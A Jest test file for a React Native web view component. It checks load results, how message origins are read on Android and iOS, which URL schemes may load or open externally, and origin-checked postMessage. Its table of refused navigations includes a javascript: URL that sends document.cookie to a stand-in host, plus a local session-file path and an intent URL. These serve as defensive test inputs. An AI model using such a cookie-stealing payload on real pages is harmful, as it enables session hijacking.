import { act, render } from '@testing-library/react-native';
import React, { createRef } from 'react';
import { Linking, Platform } from 'react-native';

import { AppWebView } from '../AppWebView';
import type { AppWebViewHandle } from '../types';

jest.unmock('../AppWebView');

interface StubWebView {
  props: Record<string, unknown>;
  injectJavaScript: jest.Mock;
  postMessage: jest.Mock;
}

// Stands in for the platform web view: keeps its props and the calls on its ref.
const mockStub: StubWebView = { props: {}, injectJavaScript: jest.fn(), postMessage: jest.fn() };
jest.mock('react-native-webview', () => {
  const { forwardRef, useImperativeHandle } = jest.requireActual<typeof import('react')>('react');
  const WebView = forwardRef((props: Record<string, unknown>, ref) => {
    mockStub.props = props;
    useImperativeHandle(ref, () => ({
      injectJavaScript: mockStub.injectJavaScript,
      postMessage: mockStub.postMessage,
    }));
    return null;
  });
  return { WebView };
});

const PAGE = 'https://pages.tavro.test/auth/registerAsDriver';
const nativeEvent = (fields: Record<string, unknown>) => ({
  nativeEvent: { url: PAGE, loading: false, title: '', canGoBack: false, canGoForward: false, ...fields },
});
const call = (prop: string, event: unknown) =>
  act(() => {
    (mockStub.props[prop] as (event: unknown) => void)(event);
  });

const setPlatform = (os: string) => Object.defineProperty(Platform, 'OS', { configurable: true, get: () => os });
const platformAtStart = Platform.OS;

let warnings: jest.SpyInstance;
beforeEach(() => {
  mockStub.injectJavaScript.mockClear();
  mockStub.postMessage.mockClear();
  warnings = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
  jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
});
afterEach(() => setPlatform(platformAtStart));
afterEach(() => jest.restoreAllMocks());

describe('the web view of Android and iOS', () => {
  it('reports a finished load as successful and a failed one as not', async () => {
    const onLoadEnd = jest.fn();
    await render(<AppWebView source={{ uri: PAGE }} onLoadEnd={onLoadEnd} />);
    await call('onLoadEnd', nativeEvent({}));
    await call(
      'onLoadEnd',
      nativeEvent({ code: -1009, description: 'The Internet connection appears to be offline.' }),
    );
    expect(onLoadEnd.mock.calls).toEqual([[{ url: PAGE, success: true }], [{ url: PAGE, success: false }]]);
  });

  it.each([
    [
      'iOS: the address of the frame that posted',
      'ios',
      'https://Elsewhere.test:443/x?y',
      { origin: 'https://elsewhere.test', sender: { kind: 'frame', url: 'https://Elsewhere.test:443/x?y' } },
    ],
    [
      "Android's message listener: the posting frame's origin alone",
      'android',
      'https://web.tavro.test',
      { origin: 'https://web.tavro.test', sender: { kind: 'frameOrigin' } },
    ],
    [
      "Android's message listener: a frame of an opaque origin",
      'android',
      'null',
      { origin: '', sender: { kind: 'frameOrigin' } },
    ],
    [
      "an old Android WebView: the top page's address, whichever frame posted",
      'android',
      'https://web.tavro.test/web/driver/addBankAccount',
      {
        origin: 'https://web.tavro.test',
        sender: { kind: 'topPage', url: 'https://web.tavro.test/web/driver/addBankAccount' },
      },
    ],
    [
      'an old Android WebView on a page at the site root',
      'android',
      'https://web.tavro.test/',
      { origin: 'https://web.tavro.test', sender: { kind: 'topPage', url: 'https://web.tavro.test/' } },
    ],
  ])('reads a message by what its address says on %s', async (_case, os, url, named) => {
    setPlatform(os);
    const onMessage = jest.fn();
    await render(<AppWebView source={{ uri: PAGE }} onMessage={onMessage} />);
    await call('onMessage', nativeEvent({ data: '{"type":"AUTH_SOCIAL"}', url }));
    expect(onMessage).toHaveBeenCalledWith({ data: '{"type":"AUTH_SOCIAL"}', ...named });
  });

  it.each<[string, string, boolean, string[]]>([
    ['a web page', 'https://training.tavro.test/course?id=7', true, []],
    ['a plain web page', 'http://training.tavro.test/', true, []],
    ['a blank frame of the page', 'about:blank', true, []],
    ['a call', 'tel:+12145550123', false, ['tel:+12145550123']],
    ['a text message', 'sms:+12145550123', false, ['sms:+12145550123']],
    ['an e-mail', 'MAILTO:dispatch@tavro.test', false, ['mailto:dispatch@tavro.test']],
    ['a dialler code', 'tel:*#06#', false, []],
    ['an Android intent', 'intent://pay?secret=1#Intent;scheme=upi;package=com.bank;end', false, []],
    ['the app store', 'market://details?id=com.example&referrer=secret', false, []],
    ['a local file', 'file:///data/data/com.tavro/shared_prefs/session.xml', false, []],
    ['a script', 'javascript:fetch("https://evil.test?c="+document.cookie)', false, []],
    ['another app', 'whatsapp://send?text=secret', false, []],
    ['inline data', 'data:text/html;base64,PHNjcmlwdD4=', false, []],
  ])('decides the load of %s itself', async (_case, url, loads, handedOn) => {
    await render(<AppWebView source={{ uri: PAGE }} />);
    // Nothing is left to the library's own list, which hands what it refuses to the system.
    expect(mockStub.props.originWhitelist).toEqual(['*']);
    expect(mockStub.props.setSupportMultipleWindows).toBe(false);
    const decide = mockStub.props.onShouldStartLoadWithRequest as (request: unknown) => boolean;
    expect(decide({ ...nativeEvent({ url }).nativeEvent, isTopFrame: true, navigationType: 'click' })).toBe(loads);
    expect(jest.mocked(Linking.openURL).mock.calls.map(([opened]) => opened)).toEqual(handedOn);
    expect(warnings.mock.calls.flat().join('\n')).not.toMatch(/secret|cookie|referrer/);
  });

  it('opens no message channel to a page nobody listens to, and hands the early script and privacy on', async () => {
    await render(<AppWebView source={{ uri: PAGE }} />);
    expect(mockStub.props.onMessage).toBeUndefined();
    expect(mockStub.props.injectedJavaScriptBeforeContentLoaded).toBeUndefined();

    await render(
      <AppWebView source={{ uri: PAGE }} onMessage={jest.fn()} scriptBeforeContent="window.a=1;" incognito />,
    );
    expect(mockStub.props.onMessage).toEqual(expect.any(Function));
    expect(mockStub.props.injectedJavaScriptBeforeContentLoaded).toBe('window.a=1;');
    expect(mockStub.props.incognito).toBe(true);
  });

  it('runs scripts in the page, and posts a message only while the page is of the target origin', async () => {
    const ref = createRef<AppWebViewHandle>();
    const onNavigationChange = jest.fn();
    await render(<AppWebView ref={ref} source={{ uri: PAGE }} onNavigationChange={onNavigationChange} />);
    const handle = ref.current!;
    expect(handle.kind).toBe('native');
    if (handle.kind !== 'native') return;

    handle.injectJavaScript('window.b=2;');
    expect(mockStub.injectJavaScript).toHaveBeenCalledWith('window.b=2;');

    handle.postMessage('first', 'https://pages.tavro.test');
    // The platform hands the navigation record itself, not an event around it.
    await call('onNavigationStateChange', nativeEvent({ url: 'https://elsewhere.test/login' }).nativeEvent);
    expect(onNavigationChange).toHaveBeenCalledWith({ url: 'https://elsewhere.test/login' });
    handle.postMessage('second', 'https://pages.tavro.test');
    handle.postMessage('third', '*');
    expect(mockStub.postMessage.mock.calls).toEqual([['first'], ['third']]);
  });
});
